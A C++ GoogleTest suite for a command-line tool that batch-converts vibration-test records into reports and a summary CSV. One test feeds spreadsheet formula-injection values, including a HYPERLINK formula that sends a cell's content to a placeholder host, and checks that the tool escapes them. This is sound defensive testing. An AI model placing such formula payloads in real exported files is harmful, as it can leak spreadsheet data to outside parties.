// qta-cli batch over a folder of good, broken and nested records: the reports, the summary table
// and the exit status, the same with one worker and with two, and what an interrupt leaves.
#include <gtest/gtest.h>
#include <signal.h>
#include <spawn.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>
#include <zip.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <set>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "support/file_content.h"
#include "tests/support/cli_run.h"
#include "tests/support/record_file.h"
#include "tests/support/scratch_dir.h"

extern char** environ;

namespace qta {
namespace {

namespace fs = std::filesystem;
using test::RunCli;

constexpr char kHeader[] =
    "\xEF\xBB\xBF"
    "path,loaded,message,component,sweep_from_rpm,sweep_to_rpm,stages,resonance_before_rpm,"
    "peak_before_g,resonance_after_rpm,peak_after_g,shift_rpm,acceleration_change_g,"
    "completion_time";
constexpr char kExampleColumns[] =
    "true,,焊接支架,2000,8000,2,2200,4.1,2210,3.8,10,-0.3,2008-06-18 15:42";
constexpr char kAfterComponent[] = ",2000,8000,2,2200,4.1,2210,3.8,10,-0.3,2008-06-18 15:42";

std::vector<std::string> Lines(const std::string& text) {
  std::vector<std::string> lines;
  std::istringstream in(text);
  for (std::string line; std::getline(in, line);) {
    if (!line.empty() && line.back() == '\r') line.pop_back();
    lines.push_back(line);
  }
  return lines;
}

// Every file under the folder, relative to it.
std::set<std::string> FilesUnder(const fs::path& dir) {
  std::set<std::string> files;
  for (const auto& entry : fs::recursive_directory_iterator(dir)) {
    if (entry.is_regular_file()) files.insert(entry.path().lexically_relative(dir).string());
  }
  return files;
}

bool IsWholeZip(const fs::path& path) {
  int error = 0;
  zip_t* archive = zip_open(path.c_str(), ZIP_RDONLY | ZIP_CHECKCONS, &error);
  if (archive == nullptr) return false;
  zip_discard(archive);
  return true;
}

// The table's rows after its header: each begins with the first text of its pair and holds the
// second.
void ExpectRows(const std::string& table,
                const std::vector<std::pair<std::string, std::string>>& rows) {
  const std::vector<std::string> lines = Lines(table);
  ASSERT_EQ(lines.size(), 1 + rows.size()) << table;
  for (std::size_t i = 0; i < rows.size(); ++i) {
    EXPECT_EQ(lines[1 + i].rfind(rows[i].first, 0), 0u) << lines[1 + i];
    EXPECT_NE(lines[1 + i].find(rows[i].second), std::string::npos) << lines[1 + i];
  }
}

class CliBatch : public ::testing::Test {
 protected:
  CliBatch() {
    const std::string example = test::ExampleText({});
    test::WriteFile(In() / "a/b/x.QTA", example);
    test::WriteFile(In() / "a/y.qta", example);
    test::WriteFile(In() / "c/no_sweep_end.QTA", test::ExampleText({test::Removed(10)}));
    test::WriteFile(In() / "c/garbage.QTA", "garbage\n");
    test::WriteFile(In() / "c/notes.txt", "not a record");
    fs::create_directory_symlink(In() / "a", In() / "link_to_a");
  }
  fs::path In() const { return scratch.Path() / "in"; }
  fs::path Out(const char* name) const { return scratch.Path() / name; }

  test::ScratchDir scratch;
};

TEST_F(CliBatch, ReportsAndSummaryInPathOrderWhateverTheWorkers) {
  const test::CliRun one = RunCli({"batch", In(), Out("one"), "--jobs", "1"});
  const test::CliRun two = RunCli({"batch", In(), Out("two"), "--jobs", "2"});
  // More workers than cores hold more records in memory at once and finish no sooner: the
  // workers are as many as the cores, which is told.
  const test::CliRun many = RunCli({"batch", In(), Out("many"), "--jobs", "256"});
  EXPECT_EQ(one.exit_status, 1) << one.err;  // two records did not load
  EXPECT_EQ(two.exit_status, 1) << two.err;
  EXPECT_EQ(many.exit_status, 1) << many.err;
  const unsigned cores = std::max(1u, std::thread::hardware_concurrency());
  EXPECT_NE(many.err.find("note: --jobs 256 is more than the " + std::to_string(cores) +
                          " cores; " + std::to_string(cores) + " run at once"),
            std::string::npos)
      << many.err;

  const std::string summary = test::FileContent(Out("one") / "summary.csv");
  EXPECT_EQ(summary, test::FileContent(Out("two") / "summary.csv"));
  EXPECT_EQ(summary, test::FileContent(Out("many") / "summary.csv"));
  EXPECT_EQ(FilesUnder(Out("one")), FilesUnder(Out("two")));
  EXPECT_EQ(FilesUnder(Out("one")),
            (std::set<std::string>{"a/b/x.docx", "a/y.docx", "summary.csv"}));
  EXPECT_TRUE(IsWholeZip(Out("two") / "a/b/x.docx"));

  const std::vector<std::string> lines = Lines(summary);
  ASSERT_EQ(lines.size(), 5u) << summary;
  EXPECT_EQ(lines[0], kHeader);
  EXPECT_EQ(lines[1], std::string("a/b/x.QTA,") + kExampleColumns);
  EXPECT_EQ(lines[2], std::string("a/y.qta,") + kExampleColumns);
  EXPECT_EQ(lines[3].rfind("c/garbage.QTA,false,打开文件错误，请核对文件及文件名或路径......（", 0),
            0u)
      << lines[3];
  EXPECT_EQ(lines[4],
            "c/no_sweep_end.QTA,false,数据文件错误[S1_E]，请检查该文件数据及格式。,,,,,,,,,,,");
}

TEST_F(CliBatch, ExistingReportsAreKeptUnlessForced) {
  fs::remove_all(In() / "c");
  ASSERT_EQ(RunCli({"batch", In(), Out("out")}).exit_status, 0);
  test::WriteFile(Out("out") / "a/y.docx", "the operator's own file");

  const test::CliRun again = RunCli({"batch", In(), Out("out")});
  EXPECT_EQ(again.exit_status, 1);
  EXPECT_EQ(test::FileContent(Out("out") / "a/y.docx"), "the operator's own file");
  // The first table stays too.
  const std::vector<std::string> lines = Lines(test::FileContent(Out("out") / "summary-2.csv"));
  ASSERT_EQ(lines.size(), 3u);
  EXPECT_NE(lines[2].find("报告文件已存在，未覆盖："), std::string::npos) << lines[2];

  EXPECT_EQ(RunCli({"batch", In(), Out("out"), "--force"}).exit_status, 0);
  EXPECT_TRUE(IsWholeZip(Out("out") / "a/y.docx"));
}

TEST_F(CliBatch, WrongArgumentsExitWithTwo) {
  const std::vector<std::vector<std::string>> cases = {
      {"batch", In()},
      {"batch", In(), Out("out"), "--jobs", "0"},
      {"batch", In(), Out("out"), "--jobs", "x"},
      {"batch", In(), Out("out"), "--format", "odt"},
      {"batch", In(), Out("out"), "--colour"},
      {"batch", In(), Out("out"), "--size", "5800x5800"},
      {"batch", In(), Out("out"), "--size", "159x100"},
      {"batch", In() / "a/y.qta", Out("out")},  // a record, not a folder
  };
  for (const std::vector<std::string>& args : cases) {
    const test::CliRun run = RunCli(args);
    EXPECT_EQ(run.exit_status, 2) << args.back();
    EXPECT_FALSE(fs::exists(Out("out") / "summary.csv"));
  }
}

// Ctrl-C after the first record: the records running finish, no report is left half written,
// and the table holds what finished.
TEST_F(CliBatch, InterruptLeavesWholeReportsAndTheirTable) {
  const std::string example = test::ExampleText({});
  for (int i = 0; i < 40; ++i)
    test::WriteFile(In() / "many" / ("r" + std::to_string(100 + i) + ".QTA"), example);

  int err[2];
  ASSERT_EQ(::pipe(err), 0);
  posix_spawn_file_actions_t actions;
  posix_spawn_file_actions_init(&actions);
  posix_spawn_file_actions_adddup2(&actions, err[1], 2);
  posix_spawn_file_actions_addclose(&actions, err[0]);
  std::vector<std::string> args = {QTA_CLI,  "batch", In().string(), Out("out").string(),
                                   "--jobs", "2"};
  std::vector<char*> argv;
  for (std::string& arg : args) argv.push_back(arg.data());
  argv.push_back(nullptr);
  ::setenv("QT_QPA_PLATFORM", "offscreen", 0);
  pid_t pid = 0;
  ASSERT_EQ(::posix_spawn(&pid, QTA_CLI, &actions, nullptr, argv.data(), environ), 0);
  posix_spawn_file_actions_destroy(&actions);
  ::close(err[1]);
  // Up to the first finished record's progress line ("1/44 ...").
  std::string line;
  for (char c = 0; line.rfind("1/", 0) != 0 && ::read(err[0], &c, 1) == 1;) {
    line = c == '\n' ? std::string() : line + c;
  }
  ::kill(pid, SIGINT);
  for (char buffer[256]; ::read(err[0], buffer, sizeof buffer) > 0;) {
  }
  ::close(err[0]);
  int status = 0;
  ::waitpid(pid, &status, 0);
  ASSERT_TRUE(WIFEXITED(status));
  EXPECT_EQ(WEXITSTATUS(status), 1);

  const std::vector<std::string> lines = Lines(test::FileContent(Out("out") / "summary.csv"));
  ASSERT_GE(lines.size(), 2u);
  EXPECT_LT(lines.size(), 1u + 44u) << "the batch went on after the interrupt";
  for (const std::string& file : FilesUnder(Out("out"))) {
    if (file == "summary.csv") continue;
    EXPECT_EQ(fs::path(file).extension(), ".docx") << file;
    EXPECT_TRUE(IsWholeZip(Out("out") / file)) << file;
  }
}

// With the evaluation: its section in each report and the items that hold in the table.
TEST_F(CliBatch, EvaluationAddsItsColumns) {
  fs::remove_all(In() / "c");
  fs::copy_file(test::DataPath("evaluation_effect.QTA"), In() / "effect.QTA");
  ASSERT_EQ(RunCli({"batch", In(), Out("out"), "--evaluation"}).exit_status, 0);
  const std::vector<std::string> lines = Lines(test::FileContent(Out("out") / "summary.csv"));
  ASSERT_EQ(lines.size(), 4u);
  EXPECT_EQ(lines[0], std::string(kHeader) + ",items_met,achieved");
  EXPECT_EQ(lines[1], std::string("a/b/x.QTA,") + kExampleColumns + ",,false");
  EXPECT_NE(lines[3].find(",\"a,b,c,d,e\",true"), std::string::npos) << lines[3];
  EXPECT_NE(test::FileContent(Out("out") / "effect.docx").size(), 0u);
}

TEST_F(CliBatch, PdfFormatWritesPdfReports) {
  fs::remove_all(In() / "c");
  ASSERT_EQ(RunCli({"batch", In(), Out("out"), "--format", "pdf"}).exit_status, 0);
  EXPECT_EQ(FilesUnder(Out("out")), (std::set<std::string>{"a/b/x.pdf", "a/y.pdf", "summary.csv"}));
  EXPECT_EQ(test::FileContent(Out("out") / "a/y.pdf").substr(0, 5), "%PDF-");
}

// Component names and times with commas, quotes and blanks stay one field each.
TEST_F(CliBatch, FieldsAreQuotedAsCsvRequires) {
  fs::remove_all(In());
  test::WriteFile(In() / "odd.QTA",
                  test::ExampleText({{38, "A, \"B\" 支架"}, {46, "2008-06-18, 15:42"}}));
  ASSERT_EQ(RunCli({"batch", In(), Out("out")}).exit_status, 0);
  const std::vector<std::string> lines = Lines(test::FileContent(Out("out") / "summary.csv"));
  ASSERT_EQ(lines.size(), 2u);
  EXPECT_EQ(lines[1],
            "odd.QTA,true,,\"A, \"\"B\"\" 支架\",2000,8000,2,2200,4.1,2210,3.8,10,-0.3,"
            "\"2008-06-18, 15:42\"");
}

// Text cells that a spreadsheet would run as formulas get a leading '; numbers stay numbers.
TEST_F(CliBatch, TextCellsNeverRunAsFormulas) {
  fs::remove_all(In());
  const struct {
    std::string component;
    std::string cell;
  } cases[] = {
      {"=1+1", "'=1+1"},
      {"+1+1", "'+1+1"},
      {"-1+1", "'-1+1"},
      {"@SUM(1+1)", "'@SUM(1+1)"},
      {"\tx", "'\tx"},
      {"=HYPERLINK(\"http://x.invalid/?\"&A1,\"click\")",
       "\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&A1,\"\"click\"\")\""},
      {"-5", "-5"},
      {"1=1", "1=1"},
  };
  for (std::size_t i = 0; i < std::size(cases); ++i) {
    test::WriteFile(In() / ("r" + std::to_string(i) + ".QTA"),
                    test::ExampleText({{38, cases[i].component}}));
  }
  test::WriteFile(In() / "=1+1.QTA", test::ExampleText({}));
  ASSERT_EQ(RunCli({"batch", In(), Out("out")}).exit_status, 0);
  const std::vector<std::string> lines = Lines(test::FileContent(Out("out") / "summary.csv"));
  ASSERT_EQ(lines.size(), 2 + std::size(cases));
  EXPECT_EQ(lines[1], std::string("'=1+1.QTA,") + kExampleColumns);
  for (std::size_t i = 0; i < std::size(cases); ++i) {
    EXPECT_EQ(lines[2 + i],
              "r" + std::to_string(i) + ".QTA,true,," + cases[i].cell + kAfterComponent);
  }
}

// Records whose paths differ only in their extensions (x.QTA and x.qta) each get a report of
// their own, named after the whole name, which their rows tell; the choice depends on the names
// alone, even where a whole name is another record's report.
TEST_F(CliBatch, RecordsNeverShareAReport) {
  fs::remove_all(In());
  for (const char* name : {"x.QTA", "x.qta", "x.QTA.qta", "y.qta"}) {
    test::WriteFile(In() / name, test::ExampleText({}));
  }
  // Two workers, then again over the reports written: none replaces another.
  EXPECT_EQ(RunCli({"batch", In(), Out("out"), "--jobs", "2"}).exit_status, 0);
  EXPECT_EQ(RunCli({"batch", In(), Out("out"), "--jobs", "2", "--force"}).exit_status, 0);
  ASSERT_EQ(RunCli({"batch", In(), Out("again"), "--jobs", "1"}).exit_status, 0);
  for (const char* out : {"out", "again"}) {
    EXPECT_EQ(FilesUnder(Out(out)),
              (std::set<std::string>{"x.QTA.docx", "x.qta.docx", "x.QTA.qta.docx", "y.docx",
                                     "summary.csv"}));
  }
  const std::vector<std::string> lines = Lines(test::FileContent(Out("again") / "summary.csv"));
  ASSERT_EQ(lines.size(), 5u);
  const std::string renamed = "同一文件夹中另有同名记录，报告名为：";
  EXPECT_EQ(lines[1].rfind("x.QTA,true," + renamed + "x.QTA.docx,", 0), 0u) << lines[1];
  EXPECT_EQ(lines[2].rfind("x.QTA.qta,true," + renamed + "x.QTA.qta.docx,", 0), 0u) << lines[2];
  EXPECT_EQ(lines[3].rfind("x.qta,true," + renamed + "x.qta.docx,", 0), 0u) << lines[3];
  EXPECT_EQ(lines[4], std::string("y.qta,") + kExampleColumns);
}

// An earlier table in the output folder is kept unless --force: the new one takes the next free
// name, which the batch tells.
TEST_F(CliBatch, AnEarlierTableIsKeptUnlessForced) {
  fs::remove_all(In() / "c");
  ASSERT_EQ(RunCli({"batch", In() / "a", Out("out")}).exit_status, 0);
  const std::string first = test::FileContent(Out("out") / "summary.csv");
  const test::CliRun second = RunCli({"batch", In() / "a" / "b", Out("out")});
  EXPECT_EQ(second.exit_status, 0) << second.err;
  EXPECT_NE(second.err.find((Out("out") / "summary-2.csv").string()), std::string::npos)
      << second.err;
  EXPECT_EQ(test::FileContent(Out("out") / "summary.csv"), first);
  EXPECT_EQ(Lines(test::FileContent(Out("out") / "summary-2.csv")),
            (std::vector<std::string>{kHeader, std::string("x.QTA,") + kExampleColumns}));

  ASSERT_EQ(RunCli({"batch", In() / "a" / "b", Out("out"), "--force"}).exit_status, 0);
  EXPECT_EQ(test::FileContent(Out("out") / "summary.csv"),
            test::FileContent(Out("out") / "summary-2.csv"));
}

// A link to a folder anywhere inside OUTDIR never leads a report out of it: such a report is not
// written, and its row says why.
TEST_F(CliBatch, WritesNothingThroughALinkInTheOutputFolder) {
  fs::remove_all(In() / "c");
  const fs::path elsewhere = scratch.Path() / "elsewhere";
  fs::create_directories(elsewhere);
  fs::create_directories(Out("out") / "a");
  fs::create_directory_symlink(elsewhere, Out("out") / "a" / "b");
  test::WriteFile(In() / "z" / "z.QTA", test::ExampleText({}));
  fs::create_directory_symlink(elsewhere, Out("out") / "z");

  const test::CliRun run = RunCli({"batch", In(), Out("out"), "--force"});
  EXPECT_EQ(run.exit_status, 1);
  EXPECT_TRUE(fs::is_empty(elsewhere));
  const std::vector<std::string> lines = Lines(test::FileContent(Out("out") / "summary.csv"));
  ASSERT_EQ(lines.size(), 4u);
  EXPECT_NE(lines[1].find("a/b/x.QTA,true,报告文件写入失败："), std::string::npos) << lines[1];
  EXPECT_NE(lines[1].find("（路径中有不能跟随的链接）"), std::string::npos) << lines[1];
  EXPECT_EQ(lines[2], std::string("a/y.qta,") + kExampleColumns);
  EXPECT_NE(lines[3].find("（路径中有不能跟随的链接）"), std::string::npos) << lines[3];
}

// Every path that names a record but cannot be read gets a row that says what it is.
TEST_F(CliBatch, TellsEveryRecordItCouldNotRead) {
  fs::remove_all(In() / "a");
  fs::remove_all(In() / "link_to_a");
  const fs::path c = In() / "c";
  ASSERT_EQ(mkfifo((c / "fifo.QTA").c_str(), 0600), 0);
  fs::create_symlink("loop.QTA", c / "loop.QTA");
  fs::create_symlink("missing.QTA", c / "dangling.QTA");
  fs::create_directory_symlink(In(), c / "folder_link.QTA");
  test::WriteFile(c / "folder.QTA" / "inside.QTA", test::ExampleText({}));  // a folder is searched

  const test::CliRun run = RunCli({"batch", In(), Out("out")});
  EXPECT_EQ(run.exit_status, 1);
  ExpectRows(test::FileContent(Out("out") / "summary.csv"),
             {
                 {"c/dangling.QTA,false,", "（no such file: "},
                 {"c/fifo.QTA,false,", "（not a regular file but a FIFO: "},
                 {"c/folder.QTA/inside.QTA,true,", ""},
                 {"c/folder_link.QTA,false,", "（not a regular file but a folder: "},
                 {"c/garbage.QTA,false,", ""},
                 {"c/loop.QTA,false,", "（a loop of links: "},
                 {"c/no_sweep_end.QTA,false,", "数据文件错误[S1_E]"},
             });
}

// Folders the batch may not search and records it may not read, run as an unprivileged user
// (root reads everything): each gets a row with the reason, and the status is 1.
TEST_F(CliBatch, TellsFoldersItCouldNotSearch) {
  if (!test::CanRunAsNobody())
    GTEST_SKIP() << "does not apply: the refusal needs an unprivileged user, and only root can "
                    "run qta-cli as the user nobody";
  const std::string example = test::ExampleText({});
  test::WriteFile(In() / "locked" / "r.QTA", example);
  test::WriteFile(In() / "listed" / "s.QTA", example);
  test::WriteFile(In() / "unreadable.QTA", example);
  fs::permissions(In() / "locked", fs::perms::none);
  fs::permissions(In() / "listed",
                  fs::perms::owner_read | fs::perms::group_read | fs::perms::others_read);
  fs::permissions(In() / "unreadable.QTA", fs::perms::none);
  fs::create_directory(Out("out"));
  fs::permissions(Out("out"), fs::perms::all);

  const test::CliRun run = test::RunCliAsNobody({"batch", In(), Out("out"), "--jobs", "1"});
  EXPECT_EQ(run.exit_status, 1) << run.err;
  ExpectRows(test::FileContent(Out("out") / "summary.csv"),
             {
                 {"a/b/x.QTA,true,", ""},
                 {"a/y.qta,true,", ""},
                 {"c/garbage.QTA,false,", ""},
                 {"c/no_sweep_end.QTA,false,", ""},
                 {"listed/s.QTA,false,", "（permission denied: "},
                 {"locked,false,无法查阅此文件夹（permission denied）", ""},
                 {"unreadable.QTA,false,", "（permission denied: "},
             });

  // A folder that cannot be searched at all is a row of its own.
  fs::create_directory(Out("none"));
  fs::permissions(Out("none"), fs::perms::all);
  fs::permissions(In(), fs::perms::none);
  const test::CliRun none = test::RunCliAsNobody({"batch", In(), Out("none")});
  fs::permissions(In(), fs::perms::all);
  EXPECT_EQ(none.exit_status, 1) << none.err;
  EXPECT_EQ(Lines(test::FileContent(Out("none") / "summary.csv")),
            (std::vector<std::string>{kHeader,
                                      ".,false,无法查阅此文件夹（permission denied）,,,,,,,,,,,"}));
}

// A limit on file sizes fails the reports as a full disk would, and the table still tells so.
TEST_F(CliBatch, FileSizeLimitIsToldInTheTable) {
  fs::remove_all(In());
  test::WriteFile(In() / "x.QTA", test::ExampleText({}));
  const test::CliRun run = test::RunCliAfter("ulimit -f 2;", {"batch", In(), Out("out")});
  EXPECT_EQ(run.exit_status, 1);
  const std::vector<std::string> lines = Lines(test::FileContent(Out("out") / "summary.csv"));
  ASSERT_EQ(lines.size(), 2u);
  EXPECT_NE(lines[1].find("（文件超出大小限制）"), std::string::npos) << lines[1];
  EXPECT_EQ(FilesUnder(Out("out")), std::set<std::string>{"summary.csv"});
}

// Names that are not UTF-8 are decoded as the caption decodes them: GB18030, and U+FFFD for a
// byte that fits neither; the table stays UTF-8.
TEST_F(CliBatch, NamesAreDecodedAsTheCaptionDecodesThem) {
  fs::remove_all(In());
  const std::string example = test::ExampleText({});
  test::WriteFile(In() / "\xB4\xF3\xB3\xDD\xC2\xD6.QTA", example);  // 大齿轮 in GBK
  test::WriteFile(In() /
                      "\xFF"
                      "bad.QTA",
                  example);
  ASSERT_EQ(RunCli({"batch", In(), Out("out")}).exit_status, 0);
  const std::vector<std::string> lines = Lines(test::FileContent(Out("out") / "summary.csv"));
  ASSERT_EQ(lines.size(), 3u);
  EXPECT_EQ(lines[1], std::string("大齿轮.QTA,") + kExampleColumns);
  EXPECT_EQ(lines[2], std::string("\uFFFD"
                                  "bad.QTA,") +
                          kExampleColumns);
}

}  // namespace
}  // namespace qta
